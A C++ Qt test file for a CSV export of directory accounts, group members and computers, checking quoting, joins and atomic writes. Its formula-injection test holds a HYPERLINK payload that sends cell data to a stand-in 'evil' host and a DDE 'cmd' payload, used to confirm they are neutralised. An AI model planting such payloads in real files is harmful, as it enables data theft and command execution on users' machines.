// The three CSV files read back by Python's csv module: every awkward field intact, formulas
// kept from running, the member rows joined to the accounts, and written all together or not at
// all.
#include "common/error.h"
#include "directory/record_forms.h"
#include "directory/record_reader.h"
#include "directory/sample_data_set.h"
#include "job/csv_export.h"
#include "mock/odd_files.h"
#include "report/prepared_sets.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>
#include <functional>

using namespace quorvel;

namespace {

// Fields a spreadsheet reader gets wrong when the quoting is: a comma, quotes, both line ends,
// letters outside Latin-1, and a field that is a lone quote.
const QStringList kAwkward = {QStringLiteral("Berg, Anna"), QStringLiteral("Anna \"the\" Berg"),
                              QStringLiteral("two\r\nlines\nand\rmore"),
                              QStringLiteral("Åsa Čapek 山田 Ελένη"), QStringLiteral("\"")};

RecordSets awkwardSets() {
    QJsonArray users;
    QJsonArray groups;
    QJsonArray computers;
    for (qsizetype i = 0; i < kAwkward.size(); ++i) {
        const QString &text = kAwkward.at(i);
        users.append(QJsonObject{{RecordKey::PasswordNeverExpires, i == 0},
                                 {"Enabled", true},
                                 {"GivenName", text},
                                 {"LastLogonDate", "2026-12-01 08:00:00"},
                                 {"Surname", text},
                                 {"NeverLoggedIn", false},
                                 {"PwdRequired", i == 1},
                                 {"DomainAdmin", i == 2},
                                 {"Smartcard", i == 3},
                                 {"DaysAgo", 20},
                                 {"ClientID", QJsonValue::Null},
                                 {"PasswordExpired", false},
                                 {"DisplayName", text},
                                 {"EmailAddress", text},
                                 {"TimeCreated", "2024-01-01 08:00:00"},
                                 {"Account", text + QString::number(i)},
                                 {"LogonHours", "N/A"}});
        groups.append(QJsonObject{{"Account", QJsonValue::Null},
                                  {"Group", "Domain Admins"},
                                  {"GivenName", QJsonValue::Null},
                                  {"AccountName", text + QString::number(i)},
                                  {"Surname", QJsonValue::Null}});
        computers.append(QJsonObject{{"CompEnabled", i % 2 == 0},
                                     {"ClientID", QJsonValue::Null},
                                     {"IPv4Address", "10.0.0.1"},
                                     {"TimeCreated", "2024-01-01 08:00:00"},
                                     {"Lastlogon", "2026-12-11 09:00:00"},
                                     {"ComputerName", text},
                                     {"OperatingSystem", text}});
    }
    const auto text = [](const QJsonArray &a) {
        return QString::fromUtf8(QJsonDocument(a).toJson(QJsonDocument::Compact));
    };
    return readRecordSets(text(users), text(groups), text(computers));
}

// The rows Python's csv module reads from `path` (opened as the csv documentation says: UTF-8
// with the byte-order mark, newline='').
std::vector<QStringList> readWithPython(const QString &path) {
    QProcess python;
    // The path travels as an argument of its own, so no character in it can alter the Python code.
    // With strict=True the csv module raises an error on malformed quoting instead of guessing,
    // and newline='' keeps the line ends inside a field as they were written.
    python.start("/usr/bin/python3",
                 {"-c",
                  "import csv, json, sys\n"
                  "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                  "    json.dump(list(csv.reader(f, strict=True)), sys.stdout)\n",
                  path});
    // A reader that fails or takes over 30 seconds gives no rows at all. A good file has at least
    // its header row, so the caller's check of the row count fails then.
    if (!python.waitForFinished(30000) || python.exitCode() != 0)
        return {};
    std::vector<QStringList> rows;
    for (const QJsonValue &row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList fields;
        for (const QJsonValue &field : row.toArray())
            fields << field.toString();
        rows.push_back(fields);
    }
    return rows;
}

// What a spreadsheet user does with the files: group-members.csv joined to accounts.csv on
// Account, with csv.DictReader. Prints the members whose Account finds no account, the account
// each joined member found, whether the joined names agree, the day counts that are neither
// empty nor a whole number, and each account's e-mail.
QJsonObject joinWithPython(const QString &folder) {
    QProcess python;
    python.start("/usr/bin/python3",
                 {"-c",
                  "import csv, json, sys, os\n"
                  "def rows(name):\n"
                  "    with open(os.path.join(sys.argv[1], name), encoding='utf-8-sig',\n"
                  "              newline='') as f:\n"
                  "        return list(csv.DictReader(f, strict=True))\n"
                  "accounts = {r['Account']: r for r in rows('accounts.csv')}\n"
                  "members = rows('group-members.csv')\n"
                  "def whole(d):\n"
                  "    try:\n"
                  "        int(d)\n"
                  "        return True\n"
                  "    except ValueError:\n"
                  "        return False\n"
                  "days = [r['DaysSinceLastLogon'] for r in rows('accounts.csv')]\n"
                  "days += [r['DaysSinceLastLogon'] for r in rows('computers.csv')]\n"
                  "json.dump({'dangling': [m['Group'] + '/' + m['AccountName'] for m in members\n"
                  "                        if m['Account'] not in accounts and\n"
                  "                        m['Account'] not in ('', 'GPO-ERROR')],\n"
                  "           'joined': {m['Group'] + '/' + m['AccountName']: m['Account']\n"
                  "                      for m in members if m['Account'] in accounts},\n"
                  "           'joinedNames': sorted({accounts[m['Account']]['GivenName'] == "
                  "m['GivenName'] and accounts[m['Account']]['Surname'] == m['Surname']\n"
                  "                        for m in members if m['Account'] in accounts}),\n"
                  "           'badDays': [d for d in days if d != '' and not whole(d)],\n"
                  "           'emails': {a: r['Email'] for a, r in accounts.items()}}, "
                  "sys.stdout)\n",
                  folder});
    if (!python.waitForFinished(30000) || python.exitCode() != 0)
        return {};
    return QJsonDocument::fromJson(python.readAllStandardOutput()).object();
}

std::vector<QStringList> collected(const std::function<void(const CsvRowSink &)> &table) {
    std::vector<QStringList> rows;
    table([&rows](CsvRow row) {
        QStringList texts;
        for (const QAnyStringView field : row)
            texts << field.toString();
        rows.push_back(texts);
    });
    return rows;
}

QStringList column(const std::vector<QStringList> &rows, qsizetype index) {
    QStringList values;
    for (std::size_t i = 1; i < rows.size(); ++i)
        values << rows[i].at(index);
    return values;
}

} // namespace

class TestCsvExport : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void pythonReadsEveryField_data();
    void pythonReadsEveryField();
    void membersJoinAccounts();
    void valuesAsTheDirectoryHoldsThem();
    void formulasAreNotRun_data();
    void formulasAreNotRun();
    void failedWriteKeepsEarlierFiles();
};

void TestCsvExport::pythonReadsEveryField_data() {
    QTest::addColumn<QString>("file");
    QTest::newRow("accounts") << AccountsCsvFile;
    QTest::newRow("group members") << GroupMembersCsvFile;
    QTest::newRow("computers") << ComputersCsvFile;
}

void TestCsvExport::pythonReadsEveryField() {
    QFETCH(QString, file);
    if (!test::platformHas(QStringLiteral("build machine programs")))
        QSKIP("Python's csv module is a program of the build machine, which Wine cannot start");
    QTemporaryDir dir;
    const QDateTime now(QDate(2026, 12, 21), QTime(9, 0));
    const RecordSets records = awkwardSets();
    const PreparedSets sets(records);
    writeCsvFiles(dir.filePath("csv"), sets, now);

    const std::vector<QStringList> expected = collected([&](const CsvRowSink &row) {
        if (file == AccountsCsvFile)
            accountsTable(sets, row);
        else if (file == GroupMembersCsvFile)
            groupMembersTable(sets, row);
        else
            computersTable(sets, now, row);
    });
    QFile bytes(dir.filePath("csv/" + file));
    QVERIFY(bytes.open(QIODevice::ReadOnly));
    QVERIFY(bytes.readAll().startsWith("\xEF\xBB\xBF"));
    const std::vector<QStringList> read = readWithPython(bytes.fileName());
    QCOMPARE(read.size(), records.users.size() + 1);
    QCOMPARE(read, expected);
    // Every awkward text came back in a column that holds it.
    for (const QString &text : kAwkward) {
        const bool found = std::any_of(read.begin(), read.end(), [&](const QStringList &row) {
            return std::any_of(row.begin(), row.end(),
                               [&](const QString &field) { return field.startsWith(text); });
        });
        QVERIFY2(found, qPrintable(text));
    }
}

// The sample domain as a spreadsheet joins it: every member that is an account finds it, with
// the same given name and surname; the e-mail of an account without one is empty, and every
// day count is a number or empty.
void TestCsvExport::membersJoinAccounts() {
    if (!test::platformHas(QStringLiteral("build machine programs")))
        QSKIP("Python's csv module is a program of the build machine, which Wine cannot start");
    QTemporaryDir dir;
    writeCsvFiles(dir.path(), sampleRecordSets(), QDateTime(QDate(2026, 12, 21), QTime(9, 0)));
    const QJsonObject joined = joinWithPython(dir.path());
    QVERIFY(!joined.isEmpty());
    QCOMPARE(joined["dangling"].toArray(), QJsonArray());
    // Every member that is an account of the users set found it, and no other did.
    const QJsonObject found = joined["joined"].toObject();
    int members = 0;
    for (const GroupMemberRecord &member : sampleRecordSets().groups) {
        const QString key = member.group.text() + '/' + member.accountName.text();
        const bool isAccount =
            std::any_of(sampleRecordSets().users.begin(), sampleRecordSets().users.end(),
                        [&](const UserRecord &user) { return user.account == member.accountName; });
        QVERIFY2(found.contains(key) == isAccount, qPrintable(key));
        members += isAccount ? 1 : 0;
    }
    QVERIFY(members > 20);
    QCOMPARE(found["Domain Admins/Administrator"].toString(), QStringLiteral("Administrator"));
    QCOMPARE(joined["joinedNames"].toArray(), QJsonArray({true}));
    QCOMPARE(joined["badDays"].toArray(), QJsonArray());
    const QJsonObject emails = joined["emails"].toObject();
    for (const UserRecord &user : sampleRecordSets().users) {
        const QString account = user.account.text();
        QVERIFY2(emails.contains(account), qPrintable(account));
        QCOMPARE(emails[account].toString(),
                 user.emailAddress.isText() ? user.emailAddress.text() : QString());
    }
}

// Rows in the report's order and values as the records hold them: no "None", no "Never", no
// account in the place of a missing e-mail; a member named by display name gets its account.
void TestCsvExport::valuesAsTheDirectoryHoldsThem() {
    const auto user = [](const char *account, const char *display, const QJsonValue &email,
                         int days) {
        return QJsonObject{
            {"PasswordNeverExpires", false},
            {"Enabled", true},
            {"GivenName", QJsonValue::Null},
            {"LastLogonDate", days < 0 ? "1900-01-01 00:00:00" : "2026-12-01 08:00:00"},
            {"Surname", QJsonValue::Null},
            {"NeverLoggedIn", days < 0},
            {"PwdRequired", false},
            {"DomainAdmin", false},
            {"Smartcard", false},
            {"DaysAgo", days},
            {"ClientID", QJsonValue::Null},
            {"PasswordExpired", false},
            {"DisplayName", display},
            {"EmailAddress", email},
            {"TimeCreated", "2024-01-01 08:00:00"},
            {"Account", account},
            {"LogonHours", "N/A"}};
    };
    const auto member = [](const char *group, const char *name, const QJsonValue &account = {}) {
        return QJsonObject{{"Account", account},
                           {"Group", group},
                           {"GivenName", QJsonValue::Null},
                           {"AccountName", name},
                           {"Surname", QJsonValue::Null}};
    };
    const QJsonArray users{user("zed", "Zed Zorn", "zed@example.com", 3),
                           user("Administrator", "Administrator", QJsonValue::Null, -1),
                           user("mia", "Mia Moss", QJsonValue::Null, 40)};
    const QJsonArray groups{member("Domain Users", "Mia Moss"), member("Domain Users", "zed"),
                            member("Domain Admins", "ADMINISTRATOR"),
                            member("Schema Admins", "GPO-ERROR", "GPO-ERROR")};
    const QJsonArray computers{QJsonObject{{"CompEnabled", false},
                                           {"ClientID", QJsonValue::Null},
                                           {"IPv4Address", QJsonValue::Null},
                                           {"TimeCreated", "2024-01-01 08:00:00"},
                                           {"Lastlogon", "1601-01-01 00:00:00"},
                                           {"ComputerName", "OLD"},
                                           {"OperatingSystem", QJsonValue::Null}}};
    const auto text = [](const QJsonArray &a) {
        return QString::fromUtf8(QJsonDocument(a).toJson(QJsonDocument::Compact));
    };
    const RecordSets records = readRecordSets(text(users), text(groups), text(computers));
    const PreparedSets sets(records);

    const auto accounts = collected([&](const CsvRowSink &row) { accountsTable(sets, row); });
    QCOMPARE(column(accounts, 0), QStringList({"Administrator", "mia", "zed"}));
    QCOMPARE(accounts.at(1).mid(0, 7),
             QStringList({"Administrator", "", "", "Administrator", "", "", ""}));
    QCOMPARE(accounts.at(2).mid(4, 3), QStringList({"", "2026-12-01 08:00:00", "40"}));

    const auto members = collected([&](const CsvRowSink &row) { groupMembersTable(sets, row); });
    QCOMPARE(members.at(0),
             QStringList({"Group", "Account", "AccountName", "GivenName", "Surname"}));
    // Groups as they first appear, members by account name within a group.
    QCOMPARE(column(members, 0),
             QStringList({"Domain Users", "Domain Users", "Domain Admins", "Schema Admins"}));
    QCOMPARE(column(members, 1), QStringList({"mia", "zed", "Administrator", "GPO-ERROR"}));
    QCOMPARE(column(members, 2), QStringList({"Mia Moss", "zed", "ADMINISTRATOR", "GPO-ERROR"}));

    const auto computer =
        collected([&](const CsvRowSink &row) {
            computersTable(sets, QDateTime(QDate(2026, 12, 21), QTime(9, 0)), row);
        }).at(1);
    QCOMPARE(computer, QStringList({"OLD", "", "2024-01-01 08:00:00", "", "", "", "false"}));
}

void TestCsvExport::formulasAreNotRun_data() {
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QByteArray>("line");
    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://evil/?\"&A1,\"x\")")
                               << QByteArray("\"'=HYPERLINK(\"\"http://evil/?\"\"&A1,\"\"x\"\")\"");
    QTest::newRow("plus") << QStringLiteral("+1+cmd|' /C calc'!A0")
                          << QByteArray("'+1+cmd|' /C calc'!A0");
    QTest::newRow("minus") << QStringLiteral("-2+3") << QByteArray("'-2+3");
    QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QByteArray("'@SUM(A1)");
    QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1");
    QTest::newRow("carriage return") << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"");
    QTest::newRow("negative number stays a number") << QStringLiteral("-3") << QByteArray("-3");
    QTest::newRow("sign inside") << QStringLiteral("a=b") << QByteArray("a=b");
    QTest::newRow("lone minus") << QStringLiteral("-") << QByteArray("'-");
}

void TestCsvExport::formulasAreNotRun() {
    QFETCH(QString, cell);
    QFETCH(QByteArray, line);
    QCOMPARE(csvLine({cell, QStringLiteral("x")}), line + ",x\r\n");
}

void TestCsvExport::failedWriteKeepsEarlierFiles() {
    QTemporaryDir dir;
    const QDateTime now(QDate(2026, 12, 21), QTime(9, 0));
    writeCsvFiles(dir.path(), awkwardSets(), now);
    QFile accounts(dir.filePath(AccountsCsvFile));
    QVERIFY(accounts.open(QIODevice::ReadOnly));
    const QByteArray before = accounts.readAll();
    accounts.close();
    // A folder in the place of the last file: none of the three is replaced.
    QVERIFY(QFile::remove(dir.filePath(ComputersCsvFile)));
    QVERIFY(QDir(dir.path()).mkdir(ComputersCsvFile));
    QVERIFY_THROWS_EXCEPTION(Error, writeCsvFiles(dir.path(), RecordSets{}, now));
    QVERIFY(accounts.open(QIODevice::ReadOnly));
    QCOMPARE(accounts.readAll(), before);
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot).size(),
             2);
}

QTEST_GUILESS_MAIN(TestCsvExport)
#include "tst_csv_export.moc"
